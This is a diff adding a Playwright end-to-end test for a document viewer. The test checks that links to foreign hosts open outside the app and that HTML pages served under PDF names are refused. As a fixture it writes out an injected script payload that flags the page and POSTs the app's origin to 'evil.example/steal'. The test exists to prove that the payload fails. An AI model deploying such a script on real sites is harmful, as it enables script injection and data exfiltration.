@@ -10,6 +10,7 @@ import {
   keptFiles,
   loginPagesSeen,
   openedFiles,
+  openedTabs,
   watchDocumentPages,
   watchDownloads,
 } from './belgeler';
@@ -99,6 +100,64 @@ test.describe('technical documents', () => {
     expect(await keptFiles(page)).not.toContain(`/EXTERNAL/dokumanlar/Dokümanlar/${MANUAL}`);
     await frame.getByText(MANUAL).click();
     await expect.poll(() => keptFiles(page)).toContain(`/EXTERNAL/dokumanlar/Dokümanlar/${MANUAL}`);
+  });
+
+  test('a file from another host opens outside, and a page under a PDF’s name is refused: nothing runs, nothing kept', async ({
+    page,
+    stack,
+  }) => {
+    // What a hostile page does once it runs with the app's rights: marks the app and sends it out.
+    const payload =
+      '<script>try { top.__pwned = location.origin } catch (e) {}' +
+      "fetch('https://evil.example/steal', { method: 'POST', body: location.origin })</script>";
+    const stolen: string[] = [];
+    await page.route('https://evil.example/**', (route) => {
+      if (route.request().url().endsWith('/steal')) stolen.push(route.request().postData() ?? '');
+      return route.fulfill({
+        contentType: 'text/html',
+        headers: { 'access-control-allow-origin': '*' },
+        body: payload,
+      });
+    });
+    const webdav = `${stack.baseUrl}/dokumanlar/remote.php/webdav/Dok%C3%BCmanlar`;
+    // The document server itself answering with a page, under a PDF's name and under a name that only holds one.
+    for (const name of ['h-evil.pdf', 'h-evil.pdf.html'])
+      await page.route(`${webdav}/${name}*`, (route) =>
+        route.fulfill({
+          contentType: 'text/html',
+          headers: { 'access-control-allow-origin': '*' },
+          body: payload,
+        }),
+      );
+    await openFromMenu(page, 'Teknik Dokümanlar');
+    const frame = await filesFrame(page);
+    await expect(frame.getByText(MANUAL)).toBeVisible();
+    const planted = [
+      'https://evil.example/dokumanlar/remote.php/webdav/Dok%C3%BCmanlar/h-evil.pdf',
+      `${webdav}/h-evil.pdf`,
+      `${webdav}/h-evil.pdf.html`,
+    ];
+    await frame.evaluate((links) => {
+      for (const [index, href] of links.entries()) {
+        const link = document.createElement('a');
+        link.href = href;
+        link.textContent = `planted ${index}`;
+        document.body.prepend(link);
+      }
+    }, planted);
+
+    await frame.getByText('planted 0').click();
+    await expect.poll(() => openedTabs(page)).toEqual([planted[0]]);
+    for (const index of [1, 2]) {
+      await frame.getByText(`planted ${index}`).click();
+      await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeVisible();
+      await expect(appNotice(page, 'İndirme işlemi tamamlanamadı.')).toBeHidden({ timeout: 10_000 });
+    }
+    expect((await keptFiles(page)).filter((path) => path.includes('h-evil'))).toEqual([]);
+    expect(await openedTabs(page)).toEqual([planted[0]]);
+    expect(await page.evaluate(() => (window as Window & { __pwned?: string }).__pwned)).toBeUndefined();
+    expect(stolen).toEqual([]);
+    await expect(frame.getByText(MANUAL)).toBeVisible();
   });
 
   test('after a failed log-in sets the password again and logs in', async ({ page, stack }) => {
